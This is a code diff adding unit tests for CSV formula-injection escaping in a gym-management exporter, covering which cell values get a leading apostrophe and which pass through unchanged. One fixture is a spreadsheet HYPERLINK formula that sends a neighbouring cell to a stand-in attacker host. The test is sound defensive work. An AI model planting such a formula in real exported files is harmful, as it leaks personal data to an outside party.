@@ -17,6 +17,35 @@ describe('writeCsv', () => {
     expect(writeCsv(table)).toBe(text);
   });
 
+  // A staff member can type any of these into a member, a plan or a gym; the accountant opens the file.
+  it.each<[string, string | number, string]>([
+    ['a formula', '=1+1', "'=1+1"],
+    ['a link that sends a neighbouring cell away', '=HYPERLINK("http://evil.example/?d="&H2,"Renew now")', `"'=HYPERLINK(""http://evil.example/?d=""&H2,""Renew now"")"`],
+    ['a function call after @', '@SUM(1+1)', "'@SUM(1+1)"],
+    ['arithmetic after +', '+1+1', "'+1+1"],
+    ['a formula after -', '-2+3', "'-2+3"],
+    ['a call after -', '-SUM(A1)', "'-SUM(A1)"],
+    ['a phone with dashes, which a spreadsheet subtracts', '+91-98765-43210', "'+91-98765-43210"],
+    ['a leading tab', '\t=1', "'\t=1"],
+    ['a leading carriage return', '\r=1', `"'\r=1"`],
+  ])('writes %s as text', (_, cell, text) => {
+    expect(writeCsv([[cell]])).toBe(text);
+  });
+
+  it.each<[string, string | number]>([
+    ['a phone with its country code', '+91 98765 43210'],
+    ['a phone without spaces', '+919876543210'],
+    ['a negative number', -3],
+    ['a negative number as text', '-1.5'],
+    ['a lone sign', '-'],
+    ['an equals sign inside', 'a=b'],
+    ['an e-mail address', 'anil@example.com'],
+    ['a leading blank before =', ' =1'],
+    ['a date', '2026-01-31'],
+  ])('leaves %s exactly as it is', (_, cell) => {
+    expect(writeCsv([[cell]])).toBe(String(cell));
+  });
+
   it('reads back as written', () => {
     const table = [['Name', 'Notes'], ['Shah, Anil', 'said "ok"\r\nthen left'], ['', '😀']];
     expect(readCsv(encodeUtf8(writeCsv(table)))).toEqual([['Name', 'Notes'], ['Shah, Anil', 'said "ok"\nthen left'], ['', '😀']]);
